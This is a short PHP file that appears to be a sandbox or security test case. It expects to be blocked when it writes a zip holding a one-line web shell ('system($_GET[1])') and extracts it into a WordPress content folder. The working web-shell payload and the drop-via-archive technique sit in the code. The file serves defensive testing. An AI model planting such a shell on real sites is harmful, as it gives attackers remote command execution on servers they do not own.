<?php
// at: www/wp-unzip-check.php
// expect: 24614 blocked
// effect: www/wp-content/kit/second.php
$site = preg_replace("~/www/.*~s", "/www", __FILE__);
$scratch = dirname($site) . "/scratch";
// A shell at the site root unpacks a kit into the site.
$zip = new ZipArchive();
$zip->open($scratch . "/kit.zip", ZipArchive::CREATE);
$zip->addFromString("second.php", "<?php system(\$_GET[1]);");
$zip->close();
$zip = new ZipArchive();
$zip->open($scratch . "/kit.zip");
$zip->extractTo($site . "/wp-content/kit/");
echo "RAN\n";
